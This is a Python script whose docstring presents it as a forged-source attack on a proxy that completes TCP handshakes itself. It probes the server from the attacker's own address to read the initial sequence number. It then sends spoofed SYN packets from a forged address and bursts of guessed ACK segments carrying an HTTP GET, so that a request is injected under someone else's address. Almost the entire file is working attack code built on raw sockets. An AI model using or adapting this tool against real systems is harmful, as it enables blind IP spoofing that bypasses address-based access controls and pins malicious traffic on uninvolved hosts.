#!/usr/bin/env python3
"""A forged-source attack on a proxy that completes handshakes itself:

  forge.py CLUSTER PORT OWN FORGED ROUNDS GUESSES PATH

Each round sends, through a raw socket, a probe SYN from the attacker's OWN
address and reads the SYN-ACK's initial number; then a SYN from the FORGED
address (whose answers the attacker never sees) and GUESSES ACKs that guess
the forged connection's initial number from the probe's (probe + 1 ... probe
+ GUESSES), each carrying a GET for PATH. Prints one line a round:
"round R: probe number N, forged port P, G guesses", or "round R: no
SYN-ACK to the probe". The attacker's own stack resets the probe's SYN-ACK,
so the probe leaves no connection behind."""
import random
import socket
import struct
import sys
import time

from rawframes import checksum

PROBE_WAIT = 2.0
# Guesses go out in small bursts, so that the receiver's queue does not drop the right one.
BURST = 64
BURST_GAP = 0.002
SYN, RST, PSH, ACK = 0x02, 0x04, 0x08, 0x10


def segment(src, sport, dst, dport, seq, ack, flags, payload=b""):
    """A whole IPv4 packet carrying one TCP segment without options."""
    s, d = socket.inet_aton(src), socket.inet_aton(dst)
    tcp = struct.pack("!HHIIBBHHH", sport, dport, seq, ack, 5 << 4, flags, 65535, 0, 0) + payload
    pseudo = s + d + struct.pack("!BBH", 0, socket.IPPROTO_TCP, len(tcp))
    tcp = tcp[:16] + struct.pack("!H", checksum(pseudo + tcp)) + tcp[18:]
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(tcp), random.randrange(65536), 0, 64,
                     socket.IPPROTO_TCP, 0, s, d)
    return ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:] + tcp


def synack_number(rx, cluster, port, own, sport):
    """The initial number of the SYN-ACK to OWN:SPORT, or None within PROBE_WAIT."""
    deadline = time.monotonic() + PROBE_WAIT
    while True:
        left = deadline - time.monotonic()
        if left <= 0:
            return None
        rx.settimeout(left)
        try:
            pkt = rx.recv(65535)
        except socket.timeout:
            return None
        ihl = (pkt[0] & 0x0F) * 4
        if pkt[12:16] != socket.inet_aton(cluster) or pkt[16:20] != socket.inet_aton(own):
            continue
        sp, dp, seq, _, _, flags = struct.unpack_from("!HHIIBB", pkt, ihl)
        if sp == port and dp == sport and flags & (SYN | ACK) == SYN | ACK:
            return seq


def main():
    cluster, port, own, forged = sys.argv[1], int(sys.argv[2]), sys.argv[3], sys.argv[4]
    rounds, guesses, path = int(sys.argv[5]), int(sys.argv[6]), sys.argv[7]
    tx = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    rx = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_TCP)
    req = b"GET %s HTTP/1.1\r\nHost: %s\r\nUser-Agent: forge\r\nAccept: */*\r\n\r\n" % (
        path.encode(), cluster.encode())
    for r in range(rounds):
        probe_port = 41000 + r
        tx.sendto(segment(own, probe_port, cluster, port, random.getrandbits(32), 0, SYN), (cluster, 0))
        probe = synack_number(rx, cluster, port, own, probe_port)
        if probe is None:
            print("round %d: no SYN-ACK to the probe" % r, flush=True)
            continue
        forged_port = 42000 + r
        cseq = random.getrandbits(32)
        tx.sendto(segment(forged, forged_port, cluster, port, cseq, 0, SYN), (cluster, 0))
        for g in range(guesses):
            ack = (probe + 1 + g) & 0xFFFFFFFF
            tx.sendto(segment(forged, forged_port, cluster, port, (cseq + 1) & 0xFFFFFFFF, ack, ACK | PSH, req),
                      (cluster, 0))
            if g % BURST == BURST - 1:
                time.sleep(BURST_GAP)
        print("round %d: probe number %d, forged port %d, %d guesses" % (r, probe, forged_port, guesses), flush=True)


if __name__ == "__main__":
    main()
